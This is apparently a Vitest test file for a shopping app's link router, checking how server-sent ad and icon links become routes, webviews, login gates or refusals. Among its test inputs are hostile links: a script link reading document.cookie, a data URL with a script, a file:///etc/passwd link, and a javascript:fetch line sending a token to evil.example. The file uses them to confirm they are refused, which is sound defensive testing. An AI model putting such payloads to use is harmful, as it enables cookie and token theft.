// Where server links lead: the rules for links of ads and entries (in-app routes, their evident
// pages, web pages, refused schemes), the icon entries by funcType and linkType, and what
// following a step does.
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { h5Config } from '@/config/h5.config'
import { routerLog } from '@/testing/router'
import { uiLog } from '@/testing/ui'
import { settle } from '@/testing/wait'
import { store } from '@/store'
import { testUrl } from '@/testing/host'
import { followLink, routeGridItem, routeServerLink, type FunGroupItem, type LinkStep } from './linkRouter'

vi.mock('@/platform/ui', async () => (await import('@/testing/ui')).fakeUi)
vi.mock('@/platform/router', async (importActual) => {
  const actual = await importActual<typeof import('@/platform/router')>()
  const fake = (await import('@/testing/router')).fakeRouter
  return { ...actual, navigateTo: fake.navigateTo, switchTab: fake.switchTab, reLaunch: fake.reLaunch }
})

const open = (url: string): LinkStep => ({ kind: 'open', url: testUrl(url) })
const tab = (url: string): LinkStep => ({ kind: 'tab', url: testUrl(url) })
const login: LinkStep = { kind: 'login', url: testUrl('/pages/login/login') }
const pointsHome: LinkStep = { kind: 'member', url: testUrl('/pages/my/integral/index') }
const toast = (title: string): LinkStep => ({ kind: 'toast', title })
const refused = (scheme: string): LinkStep => ({ kind: 'refused', scheme })
const missing = (route: string): LinkStep => ({ kind: 'missing', route })
const webview = (address: string) => open('/pages/webview/webview?url=' + encodeURIComponent(address))

const appEnv = h5Config.appEnv

// A demo build, where local test pages over http may open.
beforeEach(() => {
  h5Config.appEnv = 'demo'
})

afterEach(() => {
  uiLog.reset()
  routerLog.reset()
  h5Config.appEnv = appEnv
  store.commit('user/SET_TOKEN', '')
  store.commit('user/SET_USER', null)
})

describe('routeServerLink', () => {
  it.each<[string, unknown, LinkStep]>([
    ['an empty link', '', { kind: 'none' }],
    ['no text at all', null, { kind: 'none' }],
    ['a route of the table', '/pages/goods/detail?id=3', open('/pages/goods/detail?id=3')],
    ['a tab page, by switching tab', ' /pages/my/index?from=ad ', tab('/pages/my/index?from=ad')],
    ['a shortened route, to its index page', '/pages/my/integral', open('/pages/my/integral/index')],
    ['a route without "pages", its query kept', '/my/bill?from=ad', open('/pages/my/bill/index?from=ad')],
    ['a page the table lacks', '/pages/message/index', missing('pages/message/index')],
    ['another page the table lacks', '/pages/goods/list', missing('pages/goods/list')],
    ['a sub-page the table lacks', '/pages/my/bill/pay', missing('pages/my/bill/pay')],
    ['a web page over https', 'https://shop.example/a?b=1&c=中', webview('https://shop.example/a?b=1&c=中')],
    ['a web page over http outside production', 'http://127.0.0.1:8080/x', webview('http://127.0.0.1:8080/x')],
    ['a script link', 'javascript:alert(1)', refused('javascript')],
    ['a script link in capitals', 'JavaScript:alert(1)', refused('javascript')],
    ['a data link', 'data:text/html,<script>alert(1)</script>', refused('data')],
    ['a file link', 'file:///etc/passwd', refused('file')],
    ['an intent link', 'intent://scan#Intent;end', refused('intent')],
    ['a protocol-relative link', '//evil.example/pages/my/index', refused('protocol-relative')],
    ['another scheme', 'ftp://files.example/a', refused('ftp')],
    ['a bare word', 'pages/my/index', refused('(none)')],
  ])('%s', (_name, link, step) => {
    expect(routeServerLink(link)).toEqual(step)
  })

  it('refuses plain http in production', () => {
    h5Config.appEnv = 'production'
    expect(routeServerLink('http://shop.example/a')).toEqual(refused('http'))
    expect(routeServerLink('https://shop.example/a')).toEqual(webview('https://shop.example/a'))
  })
})

describe('routeGridItem', () => {
  const signedIn = { hasUser: true }
  const signedOut = { hasUser: false }
  const IN = (item: FunGroupItem): FunGroupItem => ({ funcType: 'IN', name: '入口', ...item })

  it.each<[string, FunGroupItem, LinkStep]>([
    ['OUT takes linkUrl first', { funcType: 'OUT', linkUrl: 'https://a.example/1', url: 'https://b.example/2' }, webview('https://a.example/1')],
    ['OUT_WANH falls back to url', { funcType: 'OUT_WANH', url: 'https://b.example/2' }, webview('https://b.example/2')],
    ['OUT without an address', { funcType: 'OUT' }, toast('链接地址不存在')],
    ['OUT with a script link', { funcType: 'OUT', linkUrl: 'javascript:void(0)' }, refused('javascript')],
    ['OUT with an app route', { funcType: 'OUT', linkUrl: '/my/bill' }, open('/pages/my/bill/index')],
    ['an unknown funcType', { funcType: 'APP', url: 'https://a.example' }, toast('暂不支持此类型')],
    ['no funcType', { linkType: 'GOODS', queryTypeValue: '1' }, toast('暂不支持此类型')],

    ['PRODUCT without goods or id', IN({ linkType: 'PRODUCT' }), toast('商品信息不完整')],
    ['PRODUCT with its goods record', IN({ linkType: 'PRODUCT', product: { spuId: 5 }, queryTypeValue: '9' }), { kind: 'goods', goods: { spuId: 5 } }],
    ['PRODUCT with an id', IN({ linkType: 'PRODUCT', queryTypeValue: 88 }), open('/pages/goods/detail?id=88&regionType=')],

    ['GOODS without an id', IN({ linkType: 'GOODS' }), toast('商品ID不存在')],
    ['GOODS with one id', IN({ linkType: 'GOODS', queryTypeValue: '7' }), open('/pages/goods/detail?id=7&regionType=')],
    ['GOODS with a list: the first, with the list', IN({ linkType: 'GOODS', queryTypeValue: '7,8' }), open('/pages/goods/detail?id=7&regionType=&ids=7%2C8')],

    ['CATEGORY: the last id of the list and the name', IN({ linkType: 'CATEGORY', queryTypeValue: '12,34', name: '水果' }), open('/pages/grid-merchandise/index?categoryId=34&keyword=%E6%B0%B4%E6%9E%9C')],
    ['CATEGORY: categoryId, then the keyword', IN({ linkType: 'CATEGORY', categoryId: 5, id: 6, keyword: 'a&b', name: 'n' }), open('/pages/grid-merchandise/index?categoryId=5&keyword=a%26b')],
    ['CATEGORY: id as the last fallback', IN({ linkType: 'CATEGORY', id: 6, name: '' }), open('/pages/grid-merchandise/index?categoryId=6')],
    ['CATEGORY with nothing: no query', { funcType: 'IN', linkType: 'CATEGORY' }, open('/pages/grid-merchandise/index')],

    ['CUSTOM without a url', IN({ linkType: 'CUSTOM' }), toast('链接地址不存在')],
    ['CUSTOM to a tab page: the path decides', IN({ linkType: 'CUSTOM', url: '/pages/my/index?from=icon' }), tab('/pages/my/index?from=icon')],
    ['CUSTOM to another page', IN({ linkType: 'CUSTOM', url: '/pages/goods/zone?regionType=HOT' }), open('/pages/goods/zone?regionType=HOT')],
    ['CUSTOM to a page the table lacks', IN({ linkType: 'CUSTOM', url: '/pages/message/index' }), missing('pages/message/index')],
    ['CUSTOM with a script link', IN({ linkType: 'CUSTOM', url: 'javascript:alert(document.cookie)' }), refused('javascript')],
    ['CUSTOM with a web page', IN({ linkType: 'CUSTOM', url: 'https://a.example/act' }), webview('https://a.example/act')],

    ['APPVIEW to the points home: signed in first, then the member gate', IN({ linkType: 'APPVIEW', linkTypeValue: '/my/integral' }), pointsHome],
    ['APPVIEW to another route', IN({ linkType: 'APPVIEW', linkTypeValue: '/pages/my/bill/index' }), open('/pages/my/bill/index')],
    ['APPVIEW to a shortened route', IN({ linkType: 'APPVIEW', linkTypeValue: '/my/bill' }), open('/pages/my/bill/index')],
    ['APPVIEW without a route', IN({ linkType: 'APPVIEW' }), toast('链接地址不存在')],

    ['GOODSZONE without a region', IN({ linkType: 'GOODSZONE' }), toast('专区类型不存在')],
    ['GOODSZONE with its name as title', IN({ linkType: 'GOODSZONE', queryTypeValue: 'INTEGRAL_ZONE_HOT', name: '热卖 专区' }), open('/pages/goods/zone?regionType=INTEGRAL_ZONE_HOT&title=%E7%83%AD%E5%8D%96%20%E4%B8%93%E5%8C%BA')],
    ['GOODSZONE without a name', { funcType: 'IN', linkType: 'GOODSZONE', queryTypeValue: 'NEW' }, open('/pages/goods/zone?regionType=NEW&title=%E5%95%86%E5%93%81%E4%B8%93%E5%8C%BA')],

    ['an unknown linkType', IN({ linkType: 'MINIAPP' }), toast('暂不支持此类型')],
  ])('%s', (_name, item, step) => {
    expect(routeGridItem(item, signedIn)).toEqual(step)
  })

  it.each([['/pages/my/index?from=icon'], ['/pages/my/integral/index'], ['/pages/cart/index'], ['/pages/order/list?state=1']])(
    'sends a visitor without a user record from CUSTOM %s to the login page',
    (url) => {
      expect(routeGridItem({ funcType: 'IN', linkType: 'CUSTOM', url }, signedOut)).toEqual(login)
    },
  )

  it('lets a visitor open CUSTOM links that need no sign-in', () => {
    expect(routeGridItem({ funcType: 'IN', linkType: 'CUSTOM', url: '/pages/home/index' }, signedOut)).toEqual(tab('/pages/home/index'))
  })
})

describe('followLink', () => {
  it('opens pages, switches tabs and opens the login page on top', () => {
    followLink(open('/pages/goods/detail?id=1'))
    followLink(tab('/pages/my/index'))
    followLink(login)
    expect(routerLog.calls).toEqual([
      { fn: 'navigateTo', url: '/pages/goods/detail?id=1' },
      { fn: 'switchTab', url: '/pages/my/index' },
      { fn: 'navigateTo', url: '/pages/login/login' },
    ])
  })

  it('tells the user of refused and missing links, and logs no part of a refused link but its scheme', () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined)
    followLink(routeServerLink('javascript:fetch("https://evil.example/?t="+token)'))
    followLink(routeServerLink('/pages/message/index'))
    followLink(toast('暂不支持此类型'))
    expect(uiLog.toastTitles()).toEqual(['链接不安全，无法打开', '页面不存在', '暂不支持此类型'])
    expect(warn.mock.calls.flat().join(' ')).not.toContain('evil')
    expect(routerLog.calls).toEqual([])
    warn.mockRestore()
  })

  it('puts the points home behind the login gate, then the host\'s member gate', async () => {
    const openForMember = vi.fn()
    followLink(pointsHome, { openForMember })
    await settle()
    expect(routerLog.urls('reLaunch')).toEqual(['/pages/login/login'])
    expect(openForMember).not.toHaveBeenCalled()

    store.commit('user/SET_TOKEN', 'app-token')
    store.commit('user/SET_USER', { id: 1, partnerName: '上架' })
    followLink(pointsHome, { openForMember })
    await settle()
    expect(openForMember).toHaveBeenCalledWith('/pages/my/integral/index')
  })

  it('hands a goods record to the host', () => {
    const openGoods = vi.fn()
    followLink({ kind: 'goods', goods: { spuId: 5 } }, { openGoods })
    expect(openGoods).toHaveBeenCalledWith({ spuId: 5 })
  })
})
